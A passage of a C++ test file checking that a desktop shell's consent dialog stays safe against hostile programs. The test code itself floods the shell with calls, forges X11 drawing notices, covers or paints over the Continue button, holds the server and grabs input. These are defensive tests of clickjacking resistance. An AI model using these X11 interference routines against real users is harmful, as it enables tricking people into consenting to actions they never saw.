                                        const std::string& started) {
  window.eval("(function flood() { for (let i = 0; i < 200; ++i) " + flood + "; setTimeout(flood, 0); })(); true");
  ASSERT_TRUE(window.wait_for(started, "true")) << "the page's flood never started";
  RaisedQuestion question(window.shell());
  ASSERT_TRUE(window.wait_for_dialog());
  question.expect_drawn_before_it_arms("the page's flood went on");
}

// The page floods the shell with calls while a question stands.
TEST_F(InterfaceConsentTest, AQuestionIsDrawnBeforeItArmsWhileThePageFloodsTheShellWithCalls) {
  window_.eval("window.__calls = 0; true");
  expect_drawn_while_the_page_floods(
      window_, "window.__QUELBY__.invoke('no_such_command', {}).then(() => ++window.__calls, () => ++window.__calls)",
      "window.__calls > 1000");
}

// The page fetches its own assets without pause while a question stands: each is read out of the
// compressed asset table on the loop.
// The flood stands once the page has been served and refused: each asset read costs the loop a
// stretch, so a count of reads alone comes at the pace of the machine, not of the page.
// Disabled: under the sanitizers the flood sometimes never stands within the page's wait (once in
// four runs on a quiet machine), for a cause not found yet; it showed no fault of the shell either
// way (the shell before the asset bound passed it too). GtkShellTest's asset-bound test holds the
// bound itself.
TEST_F(InterfaceConsentTest, DISABLED_AQuestionIsDrawnBeforeItArmsWhileThePageFetchesItsAssetsWithoutPause) {
  window_.eval("window.__fetched = 0; window.__refused = 0;"
               " window.__asset = document.querySelector('script[src]').getAttribute('src'); true");
  expect_drawn_while_the_page_floods(window_,
                                     "fetch(window.__asset, {cache: 'no-store'}).then(r => r.arrayBuffer())"
                                     ".then(() => ++window.__fetched, () => ++window.__refused)",
                                     "window.__fetched > 0 && window.__fetched + window.__refused > 200");
}

// The same flood against a shell that takes longer over each call than the page takes to make it
// (a sanitized build, a loaded machine, a command that works on the loop): the engine hands the
// shell the page's calls above drawing, so a backlog that never emptied would keep the question
// undrawn for as long as the page went on. Each call here costs the loop a stretch of work.
TEST_F(InterfaceConsentTest, AQuestionIsDrawnWhileThePageFloodsAShellSlowerThanItsCalls) {
  // Held by the handler too: the page may call once more between the test's end and the shell's.
  struct Calls {
    std::atomic<int> taken{0};
    std::atomic<std::uint64_t> worked{0};
  };
  const auto calls = std::make_shared<Calls>();
  window_.shell().set_invoke_handler([calls](const InvokeRequest&, Responder responder) {
    // A few milliseconds of work on the loop for each call (more in a sanitized build), its result
    // kept so that it is done.
    std::uint64_t worked = calls->worked.load();
    for (std::uint64_t i = 0; i < 4'000'000; ++i) worked = worked * 6364136223846793005u + i;
    calls->worked = worked;
    ++calls->taken;
    responder.reject("not answered in this test");
  });
  window_.eval("window.__calls = 0; window.__refused = ''; (function flood() { for (let i = 0; i < 200; ++i) "
               "window.__QUELBY__.invoke('ping', {}).then(() => ++window.__calls, (e) => { ++window.__calls; "
               "if (String(e).indexOf('too many calls') >= 0) window.__refused = String(e); }); "
               "setTimeout(flood, 0); })(); true");
  ASSERT_TRUE(test_support::pump_until([&] { return calls->taken.load() > 100; })) << "the page's calls never reached the shell";
  RaisedQuestion question(window_.shell());
  ASSERT_TRUE(window_.wait_for_dialog());
  question.expect_drawn_before_it_arms("the page's calls went on");
  EXPECT_TRUE(window_.wait_for("window.__refused.length > 0", "true")) << "the page was never told it called too much";
}

// Another program sends the shell drawing notices of its own making (XSendEvent) over an armed
// question: the server's notices of drawing over it disarm Continue, these are not the server's
// word and disarm nothing. They name the watch's damage object, whose id the sender guesses: the
// shell's ids are handed out in order, and the watch is made after the question's window, whose
// id any program sees, so each id after it is sent one.
TEST_F(InterfaceConsentTest, AnArmedQuestionStaysArmedWhenAnotherProgramSendsItDrawingNoticesOverIt) {
  RaisedQuestion question(window_.shell());
  ASSERT_TRUE(window_.wait_for_dialog());
  ASSERT_TRUE(test_support::pump_until([&] { return window_.shell().dialog_continue_armed(); }))
      << "the question never armed";
  const Window id = x_window_of(shown_toplevel(is_question));
  ASSERT_NE(id, 0u);
  Display* d = XOpenDisplay(nullptr);
  ASSERT_NE(d, nullptr);
  int damage_event = 0, damage_error = 0;
  if (!XDamageQueryExtension(d, &damage_event, &damage_error)) {
    XCloseDisplay(d);
    GTEST_SKIP() << "the owner's display has no DAMAGE extension";
  }
  XWindowAttributes placed{};
  ASSERT_NE(XGetWindowAttributes(d, id, &placed), 0);
  int at_x = 0, at_y = 0;
  Window child = 0;
  XTranslateCoordinates(d, id, DefaultRootWindow(d), 0, 0, &at_x, &at_y, &child);
  // The shell's latest request is then none of its drawing's, which the notices would be taken for.
  Display* shell_x = gdk_x11_display_get_xdisplay(gdk_display_get_default());
  XSync(shell_x, False);
  for (XID damage = id + 1; damage <= id + 4096; ++damage) {
    XEvent event{};
    auto& notice = reinterpret_cast<XDamageNotifyEvent&>(event);
    notice.type = damage_event + XDamageNotify;
    notice.drawable = DefaultRootWindow(d);
    notice.damage = damage;
    notice.level = XDamageReportRawRectangles;
    notice.area = {static_cast<short>(at_x), static_cast<short>(at_y), static_cast<unsigned short>(placed.width),
                   static_cast<unsigned short>(placed.height)};
    notice.geometry = notice.area;
    ASSERT_NE(XSendEvent(d, id, False, NoEventMask, &event), 0);
  }
  XSync(d, False);
  XCloseDisplay(d);
  // Every notice sent is at the shell once the server has answered it after them; then handled.
  XSync(shell_x, False);
  ASSERT_TRUE(test_support::pump_until([&] { return XEventsQueued(shell_x, QueuedAlready) == 0; }));
  EXPECT_TRUE(window_.shell().dialog_continue_armed()) << "notices another program sent disarmed Continue";
  question.expect_cancelled();
}

// Another program on the owner's display hides a question's face once the toolkit has drawn it:
// a window of its own kept raised over the question (it can draw there what the page drew, or a
// button of its own where Continue is, and take it away as the owner's pointer comes near), or
// the question moved off the screen. Continue does not arm while the owner cannot see it, and arms
// only after the face is drawn again where the owner sees it.
struct HiddenFace {
  const char* name;
  // Hides the question's window (its id given, and where on the screen its Continue is) through
  // the other program's connection; the window it made for that, if any, is returned.
  Window (*hide)(Display*, Window question, std::pair<int, int> continue_at);
  void (*show_again)(Display*, Window question, Window made);
  // Under a compositing manager.
  bool composited = false;
};
void PrintTo(const HiddenFace& hidden, std::ostream* out) { *out << hidden.name; }

Window cover(Display* d, int x, int y, int width, int height) {
  XSetWindowAttributes attributes{};
  attributes.override_redirect = True;
  attributes.background_pixel = WhitePixel(d, DefaultScreen(d));
  const Window made = XCreateWindow(d, DefaultRootWindow(d), x, y, width, height, 0, CopyFromParent, InputOutput,
                                    CopyFromParent, CWOverrideRedirect | CWBackPixel, &attributes);
  XMapRaised(d, made);
  return made;
}
Window cover_the_screen(Display* d, Window, std::pair<int, int>) {
  return cover(d, 0, 0, DisplayWidth(d, DefaultScreen(d)), DisplayHeight(d, DefaultScreen(d)));
}
// A small window of its own over Continue alone, the rest of the question in view.
Window cover_continue(Display* d, Window, std::pair<int, int> at) { return cover(d, at.first - 20, at.second - 8, 40, 16); }
Window unmap(Display* d, Window question, std::pair<int, int>) {
  XUnmapWindow(d, question);
  return 0;
}
void map_again(Display* d, Window question, Window) { XMapWindow(d, question); }
void take_the_cover_away(Display* d, Window, Window cover) { XDestroyWindow(d, cover); }
Window move_off_the_screen(Display* d, Window question, std::pair<int, int>) {
  XMoveWindow(d, question, -4000, -4000);
  return 0;
}
void move_back(Display* d, Window question, Window) { XMoveWindow(d, question, 40, 40); }

class HiddenFaceTest : public InterfaceConsentTest, public ::testing::WithParamInterface<HiddenFace> {};

TEST_P(HiddenFaceTest, AQuestionAnotherProgramHidesOnceDrawnArmsOnlyWhenDrawnAgainWhereTheOwnerSeesIt) {
  if (GetParam().composited) {
    ASSERT_NO_FATAL_FAILURE(start_compositor());
  }
  if (IsSkipped()) return;
  RaisedQuestion question(window_.shell());
  ASSERT_TRUE(window_.wait_for_dialog());
  ASSERT_TRUE(test_support::pump_until([&] { return question.drawn() > 0; })) << "the question was never drawn";
  const Window id = x_window_of(shown_toplevel(is_question));
  ASSERT_NE(id, 0u);
  Display* d = XOpenDisplay(nullptr);
  ASSERT_NE(d, nullptr);
  const auto continue_at = window_.shell().dialog_button_point(true);
  ASSERT_TRUE(continue_at.has_value());
  const Window made = GetParam().hide(d, id, *continue_at);
  XSync(d, False);
  // Well past the arming delay while it stays hidden (nothing must come meanwhile).
  test_support::pump_for(std::chrono::milliseconds(3000));
  EXPECT_FALSE(window_.shell().dialog_continue_armed()) << "Continue armed on a question the owner could not see";
  const int drawn_while_hidden = question.drawn();
  GetParam().show_again(d, id, made);
  XSync(d, False);
  bool armed_before_drawn_again = false;
  const bool armed = test_support::pump_until([&] {
    const bool now = window_.shell().dialog_continue_armed();
    if (now && question.drawn() == drawn_while_hidden) armed_before_drawn_again = true;
    return now;
  });
  XCloseDisplay(d);
  EXPECT_FALSE(armed_before_drawn_again) << "Continue armed before the question was drawn again";
  EXPECT_TRUE(armed) << "the question never armed once it could be seen again";
  question.expect_cancelled();
}

INSTANTIATE_TEST_SUITE_P(AnotherProgram, HiddenFaceTest,
                         ::testing::Values(HiddenFace{"KeepsAWindowOverIt", cover_the_screen, take_the_cover_away},
                                           HiddenFace{"KeepsAWindowOverContinue", cover_continue, take_the_cover_away},
                                           HiddenFace{"HidesItAndShowsItAgain", unmap, map_again},
                                           HiddenFace{"MovesItOffTheScreen", move_off_the_screen, move_back},
                                           HiddenFace{"KeepsAWindowOverContinueComposited", cover_continue,
                                                      take_the_cover_away, true}),
                         [](const ::testing::TestParamInfo<HiddenFace>& info) { return std::string(info.param.name); });

// Another program holds the server from the moment the question is mapped: the toolkit draws its
// face all the same, but the server carries out none of that drawing while it is held, so the
// owner still sees what stood there before (the page, which knows where its buttons are) and
// clicks meant for that land on the question. Continue does not arm while the hold lasts.
TEST_F(InterfaceConsentTest, AQuestionDoesNotArmWhileAnotherProgramHoldsTheServerBeforeItsFaceIsOnTheScreen) {
  // Every try whose hold came after the toolkit drew the question is asked again, up to this many.
  constexpr int tries = 5;
  std::string drawn_before_each_late_hold;
  for (int attempt = 0; attempt < tries; ++attempt) {
    SCOPED_TRACE("try " + std::to_string(attempt + 1));
    std::atomic<bool> watching{false}, held{false}, done{false};
    std::atomic<RaisedQuestion*> raised{nullptr};
    std::atomic<int> drawn_before_the_hold{0};
    const quelby::testing::XExtensionTables tables("");
    std::thread holder([&] {
      Display* d = XOpenDisplay(nullptr);
      if (d == nullptr) {
        done = true;
        return;
      }
      XSelectInput(d, DefaultRootWindow(d), SubstructureNotifyMask);
      XSync(d, False);
      watching = true;
      // Waits for the question's window while the test goes on: a test that ends first ends this too.
      for (XEvent event{}; !done;) {
        if (XPending(d) == 0) {
          pollfd ready{ConnectionNumber(d), POLLIN, 0};
          ::poll(&ready, 1, 100);
          continue;
        }
        XNextEvent(d, &event);
        if (event.type != MapNotify || event.xmap.override_redirect) continue;
        XGrabServer(d);
        XSync(d, False);
        // Drawn by the toolkit before this, its drawing may have been carried out before the hold.
        if (RaisedQuestion* question = raised.load()) drawn_before_the_hold = question->drawn();
        held = true;
        // Well past the arming delay (nothing must come meanwhile).
        std::this_thread::sleep_for(std::chrono::milliseconds(3000));
        held = false;
        XUngrabServer(d);
        XSync(d, False);
        break;
      }
      XCloseDisplay(d);
      done = true;
    });
    struct Join {
      std::thread& thread;
      std::atomic<bool>& done;
      ~Join() {
        done = true;
        if (thread.joinable()) thread.join();
      }
    } join{holder, done};
    ASSERT_TRUE(test_support::pump_until([&] { return watching.load() || done.load(); }));
    ASSERT_TRUE(watching) << "the other program could not connect";
    // For a moment after a Cancel the shell refuses a question at once, unshown: one refused so
    // (on a try after a late hold) is asked again until one is shown and held.
    std::optional<RaisedQuestion> asked;
    ASSERT_TRUE(test_support::pump_until([&] {
      if (held.load() || done.load()) return true;
      if (!asked || asked->answered()) {
        raised = nullptr;
        asked.reset();
        raised = &asked.emplace(window_.shell());
      }
      return false;
    })) << "the server was never held";
    RaisedQuestion& question = *asked;
    bool armed_while_held = false;
    int drawn_while_held = 0;
    test_support::pump_until([&] {
      if (held) {
        armed_while_held = armed_while_held || window_.shell().dialog_continue_armed();
        drawn_while_held = question.drawn();
      }
      return done.load();
    });
    // The hold begins when the other program learns of the question's window; on a loaded machine
    // the toolkit may have drawn the question before it, and its face may then be on the screen
    // before the hold, where it may arm: that question is answered and another asked.
    if (drawn_before_the_hold > 0) {
      question.expect_cancelled();
      drawn_before_each_late_hold += " " + std::to_string(drawn_before_the_hold.load());
      continue;
    }
    RecordProperty("late_holds", attempt);
    RecordProperty("drawn_while_held", drawn_while_held);
    EXPECT_FALSE(armed_while_held) << "Continue armed while the server had carried out none of the question's drawing"
                                   << " (drawn by the toolkit " << drawn_while_held << " times meanwhile)";
    question.expect_drawn_before_it_arms("the hold was let go");
    return;
  }
  GTEST_SKIP() << "in each of " << tries << " tries the question was drawn before the other program could hold the "
               << "server (a loaded machine), times drawn:" << drawn_before_each_late_hold;
}

// Another program holds the owner's display while a question stands, past the bound on the
// display's answers: the shell, whose one toolkit thread waits for the display, ends and says why,
// rather than leaving the question on the screen for as long as the hold lasts, unanswerable and
// unended. The test runs itself again in a process of its own (the shell ends there), with the
// question raised and the display held, and reads how it ended.
class HeldQuestionTest : public InterfaceConsentTest {
 protected:
  static constexpr const char* holding_run = "QUELBY_HELD_QUESTION_RUN";
  static bool in_the_holding_run() { return std::getenv(holding_run) != nullptr; }
  void SetUp() override {
    if (in_the_holding_run()) {
      InterfaceConsentTest::SetUp();
    } else {
      quelby::testing::MachineRootTest::SetUp();
    }
  }
};

TEST_F(HeldQuestionTest, AQuestionWhoseDisplayAnotherProgramHoldsPastTheBoundEndsTheShellSayingWhy) {
  if (!in_the_holding_run()) {
    if (!test_support::InterfaceWindow::can_start_display()) GTEST_SKIP() << "Xephyr is not installed";
    const ::testing::TestInfo* test = ::testing::UnitTest::GetInstance()->current_test_info();
    platform::ProcessOptions options;
    std::error_code ec;
    options.program = fs::read_symlink("/proc/self/exe", ec);
    ASSERT_FALSE(ec);
    options.args = {"--gtest_filter=" + std::string(test->test_suite_name()) + "." + test->name()};
    // The run marks when it holds the display: the bound on the shell's end counts from the hold,
    // not from the run's start (its display, its window and the question may take a loaded
    // machine a minute before it).
    const fs::path held_mark = root() / "held";
    options.env_set = {{holding_run, held_mark.string()}};
    options.stdout_target = platform::StdioTarget::null_device();
    bool held = false;
    const auto run = quelby::testing::run_to_its_end(options, root() / "errors.txt", [&](platform::Process& shell) {
      // Before the hold the run starts a display and the shell's window, and waits for the question
      // to show: two waits, each within the long bound.
      quelby::testing::eventually(
          [&] {
            const auto ended = shell.try_wait();
            return fs::exists(held_mark) || !ended || *ended;
          },
          2 * quelby::testing::eventually_limit);
      held = fs::exists(held_mark);
    });
    ASSERT_TRUE(held) << "the run never held the display:\n" << run.errors;
    ASSERT_TRUE(run.ended) << "the shell outlasted the hold:\n" << run.errors;
    EXPECT_EQ(run.code, 1) << run.errors;
    EXPECT_NE(run.errors.find("quelby_host" + quelby::testing::held_display_words()), std::string::npos)
        << run.errors;
    return;
  }
  if (IsSkipped()) return;
  RaisedQuestion question(window_.shell());
  ASSERT_TRUE(window_.wait_for_dialog());
  const char* owners = std::getenv("DISPLAY");
  ASSERT_NE(owners, nullptr);
  quelby::testing::ServerHolder holder(owners);
  ASSERT_TRUE(holder.hold());
  std::ofstream(std::getenv(holding_run)) << "held\n";
  // The toolkit runs on while the display is held; the shell's bound ends the process.
  test_support::pump_until([] { return false; });
  ADD_FAILURE() << "the shell outlasted the hold";
}

// Another program holds the owner's display just as the shell asks it whether the owner's Return
// in the page's language list came from the owner's own keyboard: past the bound on the display's
// answers the shell counts the key as no owner's act and says why on standard error (nothing can
// be shown on a held display). The page follows its own list once the hold ends; the shell keeps
// the owner's language, and its next question asks in it. (The toolkit's own waits for the display
// come before that question or after it, and stand for as long as a hold: no program bounds them.)
TEST_F(InterfaceConsentTest, ALanguageTakenWhileAnotherProgramHoldsTheDisplayLeavesTheShellsLanguage) {
  const char* owners = nullptr;
  ASSERT_NO_FATAL_FAILURE(open_language_list_one_row_to_german(owners));
  quelby::testing::ServerHolder holder(owners);
  ASSERT_TRUE(holder.usable());
  const std::uint64_t given_up_before = owner_presses_unanswered();
  std::atomic<bool> held{false}, let_go{false};
  std::thread other_program;
  struct Join {
    std::thread& thread;
    ~Join() {
      set_before_device_question({});
      if (thread.joinable()) thread.join();
    }
  } join{other_program};
  set_before_device_question([&](const GdkEvent* event) {
    const bool a_return = event->type == GDK_KEY_PRESS && event->key.keyval == GDK_KEY_Return;
    if (!a_return || held.exchange(true) || !holder.hold()) return;
    other_program = std::thread([&] {
      // Held until the shell gave the key up, or past the bound and a margin when it never does.
      quelby::testing::eventually([&] { return owner_presses_unanswered() > given_up_before; },
                                  quelby::testing::sanitizer_scaled(platform::x11_reply_limit +
                                                                    quelby::testing::eventually_limit));
      holder.let_go();
      let_go = true;
    });
  });
  ASSERT_NO_FATAL_FAILURE(test_support::owner_keys({0xff54 /* Down */}));
  ::testing::internal::CaptureStderr();
  ASSERT_NO_FATAL_FAILURE(test_support::owner_keys({0xff0d /* Return */}));
  ASSERT_TRUE(test_support::pump_until([&] { return held.load(); })) << "the shell never asked about the Return's keyboard";
  ASSERT_TRUE(test_support::pump_until([&] { return let_go.load(); }));
  set_before_device_question({});
  other_program.join();
  ASSERT_TRUE(test_support::pump_until([] { return !test_support::popup_shown(); })) << "the language list stayed open";
  ASSERT_TRUE(window_.wait_for("document.documentElement.lang", "\"de\""));
  const std::string said = ::testing::internal::GetCapturedStderr();
  EXPECT_GT(owner_presses_unanswered(), given_up_before) << "the shell waited out the hold";
  EXPECT_NE(said.find("quelby_host: a press was not counted as the owner's" + quelby::testing::held_display_words()),
            std::string::npos)
      << said;
  call_from_page("plugin:opener|open_url", {{"url", "https://example.com/held"}});
  ASSERT_TRUE(window_.wait_for_dialog());
  EXPECT_TRUE(english_open_question().has_value());
  window_.answer_dialogs(false);
}

// Another program has taken every connection the owner's display allows just as the shell asks
// about the device of the owner's Return in the page's language list: the shell cannot open its
// own connection for the question, so the key is no owner's act, and standard error says why
// (otherwise the owner's choice would vanish without a word). Once the connections are given back,
// the shell's next question asks in the owner's language.
TEST_F(InterfaceConsentTest, ALanguageTakenWhileAnotherProgramTookEveryConnectionSaysWhyItWasNotCounted) {
  const char* owners = nullptr;
  ASSERT_NO_FATAL_FAILURE(open_language_list_one_row_to_german(owners));
  // Connections the other program opened, given back at the test's end on every path.
  quelby::testing::ConnectionsTaker taken(owners);
  struct Unhook {
    ~Unhook() { set_before_device_question({}); }
  } unhook;
  std::atomic<bool> asked{false};
  set_before_device_question([&](const GdkEvent* event) {
    const bool a_return = event->type == GDK_KEY_PRESS && event->key.keyval == GDK_KEY_Return;
    if (!a_return || asked.exchange(true)) return;
    (void)taken.take_all();
  });
  ASSERT_NO_FATAL_FAILURE(test_support::owner_keys({0xff54 /* Down */}));
  ::testing::internal::CaptureStderr();
  ASSERT_NO_FATAL_FAILURE(test_support::owner_keys({0xff0d /* Return */}));
  ASSERT_TRUE(test_support::pump_until([&] { return asked.load(); })) << "the shell never asked about the Return's keyboard";
  ASSERT_TRUE(test_support::pump_until([] { return !test_support::popup_shown(); })) << "the language list stayed open";
  set_before_device_question({});
  ASSERT_TRUE(taken.refused()) << "the display took " << taken.taken() << " connections and refused none";
  taken.give_back();
  ASSERT_TRUE(window_.wait_for("document.documentElement.lang", "\"de\""));
  const std::string said = ::testing::internal::GetCapturedStderr();
  EXPECT_NE(said.find("quelby_host: a press was not counted as the owner's: the X display refused the shell a "
                      "connection of its own to ask about the press's device"),
            std::string::npos)
      << said;
  call_from_page("plugin:opener|open_url", {{"url", "https://example.com/refused"}});
  ASSERT_TRUE(window_.wait_for_dialog());
  EXPECT_TRUE(english_open_question().has_value());
  window_.answer_dialogs(false);
}

// Another program paints over a drawn, armed question's Continue through the root window (any
// program may draw there over every window): the owner sees what it painted (a "Cancel", say), not
// Continue, which is off while it paints; also under a compositing manager, whose own drawing of
// the question onto the screen is none of another program's.
class PaintedOverTest : public InterfaceConsentTest, public ::testing::WithParamInterface<bool> {};

TEST_P(PaintedOverTest, AQuestionPaintedOverByAnotherProgramDisarms) {
  if (GetParam()) {
    ASSERT_NO_FATAL_FAILURE(start_compositor());
  }
  if (IsSkipped()) return;
  RaisedQuestion question(window_.shell());
  ASSERT_TRUE(window_.wait_for_dialog());
  ASSERT_TRUE(test_support::pump_until([&] { return window_.shell().dialog_continue_armed(); }));
  const auto at = window_.shell().dialog_button_point(true);
  ASSERT_TRUE(at.has_value());
  std::atomic<bool> stop{false};
  std::atomic<long> painted{0};
  const quelby::testing::XExtensionTables tables("");
  std::thread painter([&, at = *at] {
    Display* d = XOpenDisplay(nullptr);
    if (d == nullptr) return;
    XGCValues values{};
    values.subwindow_mode = IncludeInferiors;
    values.foreground = BlackPixel(d, DefaultScreen(d));
    GC gc = XCreateGC(d, DefaultRootWindow(d), GCSubwindowMode | GCForeground, &values);
    while (!stop) {
      XFillRectangle(d, DefaultRootWindow(d), gc, at.first - 40, at.second - 12, 80, 24);
      XSync(d, False);
      ++painted;
      std::this_thread::sleep_for(std::chrono::milliseconds(10));
    }
    XFreeGC(d, gc);
    XCloseDisplay(d);
  });
  test_support::pump_until([&] { return painted > 50; });
  test_support::pump_for(std::chrono::milliseconds(2000));
  const bool armed_while_painted_over = window_.shell().dialog_continue_armed();
  stop = true;
  painter.join();
  EXPECT_FALSE(armed_while_painted_over) << "Continue stayed armed while another program painted over it ("
                                         << painted << " paints)";
  question.expect_cancelled();
}

INSTANTIATE_TEST_SUITE_P(AnotherProgram, PaintedOverTest, ::testing::Values(false, true),
                         [](const ::testing::TestParamInfo<bool>& info) {
                           return std::string(info.param ? "Composited" : "Plain");
                         });

// Another program paints over the question, waits for the question to draw its face again and
// paints once more as soon as that drawing has reached the screen, then stops. Its last painting
// stands over Continue, and the question, whose connection sent nothing since its frame, must not
// take it for its own drawing and arm under it.
TEST_F(InterfaceConsentTest, AQuestionPaintedOverRightAfterItDrewItsFaceAgainDoesNotArmUnderThePainting) {
  RaisedQuestion question(window_.shell());
  ASSERT_TRUE(window_.wait_for_dialog());
  ASSERT_TRUE(test_support::pump_until([&] { return window_.shell().dialog_continue_armed(); }));
  const auto at = window_.shell().dialog_button_point(true);
  ASSERT_TRUE(at.has_value());
  std::atomic<int> stage{0};  // 1: painted last, -1: the other program could not start
  const quelby::testing::XExtensionTables tables("");
  std::thread painter([&, at = *at] {
    Display* d = XOpenDisplay(nullptr);
    int damage_event = 0, damage_error = 0;
    if (d == nullptr || !XDamageQueryExtension(d, &damage_event, &damage_error)) {
      stage = -1;
      if (d != nullptr) XCloseDisplay(d);
      return;
    }
    const Window root = DefaultRootWindow(d);
    const Damage damage = XDamageCreate(d, root, XDamageReportRawRectangles);
    XGCValues values{};
    values.subwindow_mode = IncludeInferiors;
    values.foreground = BlackPixel(d, DefaultScreen(d));
    GC gc = XCreateGC(d, root, GCSubwindowMode | GCForeground, &values);
    const int x = at.first - 40, y = at.second - 12, width = 80, height = 24;
    auto paint = [&] {
      XFillRectangle(d, root, gc, x, y, width, height);
      XSync(d, False);
      // Its own painting's reports.
      while (XPending(d) > 0) {
        XEvent event;
        XNextEvent(d, &event);
      }
    };
    // The next report of drawing over the button's place, within `limit`.
    auto drawing_over = [&](std::chrono::milliseconds limit) {
      const auto until = std::chrono::steady_clock::now() + limit;
      for (;;) {
        while (XPending(d) > 0) {
          XEvent event;
          XNextEvent(d, &event);
          if (event.type != damage_event + XDamageNotify) continue;
          const XRectangle& box = reinterpret_cast<XDamageNotifyEvent*>(&event)->area;
          if (box.x < x + width && x < box.x + box.width && box.y < y + height && y < box.y + box.height) return true;
        }
        const auto left = std::chrono::duration_cast<std::chrono::milliseconds>(until - std::chrono::steady_clock::now());
        if (left.count() <= 0) return false;
        pollfd ready{ConnectionNumber(d), POLLIN, 0};
        ::poll(&ready, 1, static_cast<int>(left.count()));
      }
    };
    paint();
    // The question draws its face again; once its drawing has gone quiet, the last painting.
    if (drawing_over(testing::eventually_limit)) {
      while (drawing_over(std::chrono::milliseconds(3))) {
      }
      paint();
    }
    stage = 1;
    XDamageDestroy(d, damage);
    XFreeGC(d, gc);
    XCloseDisplay(d);
  });
  test_support::pump_until([&] { return stage != 0; });
  painter.join();
  if (stage == -1) GTEST_SKIP() << "the display reports no drawing (no DAMAGE extension)";
  Display* look = XOpenDisplay(nullptr);
  ASSERT_NE(look, nullptr);
  auto covered = [&] {
    XImage* image = XGetImage(look, DefaultRootWindow(look), at->first, at->second, 1, 1, AllPlanes, ZPixmap);
    const bool black = image != nullptr && XGetPixel(image, 0, 0) == BlackPixel(look, DefaultScreen(look));
    if (image != nullptr) XDestroyImage(image);
    return black;
  };
  // The question disarms, or draws its face again over the painting.
  const bool answered =
      test_support::pump_until([&] { return !window_.shell().dialog_continue_armed() || !covered(); });
  XCloseDisplay(look);
  EXPECT_TRUE(answered) << "Continue stayed armed under another program's painting";
  question.expect_cancelled();
}

// Another program takes the owner's mouse or keyboard while a question stands (any program on the
// display may), or sets up beforehand a grab of the left button or of the Enter key alone: the
// owner's clicks or keys go to it and never reach the question, which says so on its face in the
// owner's language and stays unarmed until the grab ends. Another program destroying the hidden
// window the question's look relies on, again and again, is said as its interference the same way.
// The screens are kept for a person to look at.
struct HeldInput {
  const char* name;
  const char* language;
  // Takes the input through the other program's connection: true once the server took the grab.
  bool (*hold)(Display*);
  // None where the test cannot let go (see the devices grabbed alone).
  void (*let_go)(Display*);
  const char* says;
  // Under a compositing manager.
  bool composited = false;
};
void PrintTo(const HeldInput& held, std::ostream* out) { *out << held.name; }

bool hold_the_mouse(Display* d) {
  return XGrabPointer(d, DefaultRootWindow(d), False, ButtonPressMask, GrabModeAsync, GrabModeAsync, None, None,
                      CurrentTime) == GrabSuccess;
}
void let_go_of_the_mouse(Display* d) { XUngrabPointer(d, CurrentTime); }
bool hold_the_keyboard(Display* d) {
  return XGrabKeyboard(d, DefaultRootWindow(d), False, GrabModeAsync, GrabModeAsync, CurrentTime) == GrabSuccess;
}
void let_go_of_the_keyboard(Display* d) { XUngrabKeyboard(d, CurrentTime); }
// A grab of one button or one key takes nothing until the owner presses it, and then takes that
// press wherever the pointer or the focus is.
bool grab_the_left_button(Display* d) {
  XGrabButton(d, Button1, AnyModifier, DefaultRootWindow(d), False, ButtonPressMask | ButtonReleaseMask,
              GrabModeAsync, GrabModeAsync, None, None);
  return true;
}
void let_go_of_the_left_button(Display* d) { XUngrabButton(d, Button1, AnyModifier, DefaultRootWindow(d)); }
bool grab_the_enter_key(Display* d) {
  XGrabKey(d, XKeysymToKeycode(d, 0xff0d /* Return */), AnyModifier, DefaultRootWindow(d), False, GrabModeAsync,
           GrabModeAsync);
  return true;
}
void let_go_of_the_enter_key(Display* d) {
  XUngrabKey(d, XKeysymToKeycode(d, 0xff0d /* Return */), AnyModifier, DefaultRootWindow(d));
}
// Each of the window system's own devices of a kind grabbed alone (XInput 2), not the one cursor
// or keyboard focus they feed: their presses then go to the grabbing program only.
bool hold_each_device(Display* d, bool pointers) {
  int count = 0;
  XIDeviceInfo* devices = XIQueryDevice(d, XIAllDevices, &count);
  unsigned char bits[XIMaskLen(XI_LASTEVENT)] = {};
  XISetMask(bits, pointers ? XI_ButtonPress : XI_KeyPress);
  XIEventMask mask{XIAllDevices, static_cast<int>(sizeof bits), bits};
  bool any_device = false, grabbed = true;
  for (int n = 0; n < count; ++n) {
    if (devices[n].use != (pointers ? XISlavePointer : XISlaveKeyboard) ||
        std::string_view(devices[n].name).find("XTEST") != std::string_view::npos)
      continue;
    mask.deviceid = devices[n].deviceid;
    if (XIGrabDevice(d, devices[n].deviceid, DefaultRootWindow(d), CurrentTime, None, XIGrabModeAsync,
                     XIGrabModeAsync, False, &mask) != GrabSuccess)
      grabbed = false;
    any_device = true;
  }
  if (devices != nullptr) XIFreeDeviceInfo(devices);
  return any_device && grabbed;
}
bool hold_each_mouse_device(Display* d) { return hold_each_device(d, true); }
bool hold_each_keyboard_device(Display* d) { return hold_each_device(d, false); }

// Another program destroying the hidden window the question keeps for its look at the input (an
// unmapped input-only 1 x 1 window at -1, -1 on the root window, found by its looks) whenever one is
// there or made: each look makes it anew, which a holder watching the root window can let go of its
// grab at. It ends on a message of its own sent to the root window.
struct KeptWindowDestroyer {
  std::unique_ptr<quelby::testing::XExtensionTables> tables;
  std::thread thread;
};
KeptWindowDestroyer& kept_window_destroyer() {
  static KeptWindowDestroyer destroyer;
  return destroyer;
}
bool is_kept_window(Display* d, Window w) {
  XWindowAttributes looks{};
  return XGetWindowAttributes(d, w, &looks) != 0 && looks.c_class == InputOnly && looks.map_state == IsUnmapped &&
         looks.x == -1 && looks.y == -1 && looks.width == 1 && looks.height == 1;
}
bool destroy_the_kept_window_again_and_again(Display* d) {
  auto& destroyer = kept_window_destroyer();
  const std::string name = DisplayString(d);
  destroyer.tables = std::make_unique<quelby::testing::XExtensionTables>(name);
  Display* own = XOpenDisplay(name.c_str());
  if (own == nullptr) return false;
  const Window root = DefaultRootWindow(own);
  XSelectInput(own, root, SubstructureNotifyMask);
  Window root_back = 0, parent = 0, *children = nullptr;
  unsigned count = 0;
  bool found = false;
  if (XQueryTree(own, root, &root_back, &parent, &children, &count) != 0) {
    for (unsigned n = 0; n < count; ++n) {
      if (!is_kept_window(own, children[n])) continue;
      XDestroyWindow(own, children[n]);
      found = true;
    }
    if (children != nullptr) XFree(children);
  }
  XSync(own, False);
  const Atom stop = XInternAtom(own, "_TEST_STOP_DESTROYING", False);
  destroyer.thread = std::thread([own, stop] {
    for (;;) {
      XEvent e{};
      XNextEvent(own, &e);
      if (e.type == ClientMessage && e.xclient.message_type == stop) break;
      if (e.type == CreateNotify && is_kept_window(own, e.xcreatewindow.window)) {
        XDestroyWindow(own, e.xcreatewindow.window);
        XFlush(own);
      }
    }
    XCloseDisplay(own);
  });
  return found;
}
